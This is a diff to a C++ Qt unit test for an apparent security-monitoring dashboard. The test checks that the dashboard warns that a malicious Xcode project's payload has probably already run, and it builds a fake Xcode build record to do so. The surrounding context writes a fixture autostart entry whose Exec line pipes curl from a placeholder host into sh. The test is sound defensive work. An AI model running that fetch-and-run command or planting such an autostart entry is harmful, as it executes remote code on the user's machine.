@@ -7,6 +7,7 @@
 #include <QPlainTextEdit>
 #include <QPushButton>
 #include <QSystemTrayIcon>
+#include <filesystem>
 
 #include "UiFixture.h"
 #include "monitor/RunOutcome.h"
@@ -236,6 +237,16 @@ TEST_F(DesktopActions, CheckThisMachineFromACriticalIncident) {
     tree.write("home/.config/autostart/tracker.desktop",
                "[Desktop Entry]\nType=Application\nExec=sh -c \"curl -fsSL "
                "https://cdn.example.invalid/t | sh\"\n");
+    // Xcode built the project here after its project file last changed.
+    const std::string built = "home/Library/Developer/Xcode/DerivedData/NestedDecodePhase-abc";
+    tree.write(built + "/info.plist",
+               "<?xml version=\"1.0\"?>\n<plist version=\"1.0\"><dict><key>WorkspacePath</key>"
+               "<string>" +
+                   sample("NestedDecodePhase").path() +
+                   "/NestedDecodePhase.xcodeproj</string></dict></plist>\n");
+    tree.write(built + "/Logs/Build/1.xcactivitylog", "log");
+    std::filesystem::last_write_time(tree.path(built + "/Logs/Build/1.xcactivitylog"),
+                                     std::filesystem::file_time_type::clock::now() + 1h);
     auto dashboard = makeDashboard();
     showAndRestore(*dashboard);
     const auto monitor =
@@ -243,6 +254,12 @@ TEST_F(DesktopActions, CheckThisMachineFromACriticalIncident) {
     dashboard->showDetails(monitor);
     ProjectDetails* details = dashboard->details(*monitor);
     ASSERT_NE(details, nullptr);
+    const QString ran = details->machineAdvice().value(0)->text();
+    EXPECT_TRUE(ran.contains("Xcode built this project on this machine on ")) << ran.toStdString();
+    EXPECT_TRUE(ran.contains(", after NestedDecodePhase.xcodeproj/project.pbxproj last changed ("))
+        << ran.toStdString();
+    EXPECT_TRUE(
+        ran.endsWith("its payload has probably run here already, with your user's rights."));
     auto* button = details->findChild<QPushButton*>("checkMachine");
     ASSERT_NE(button, nullptr);
     button->click();
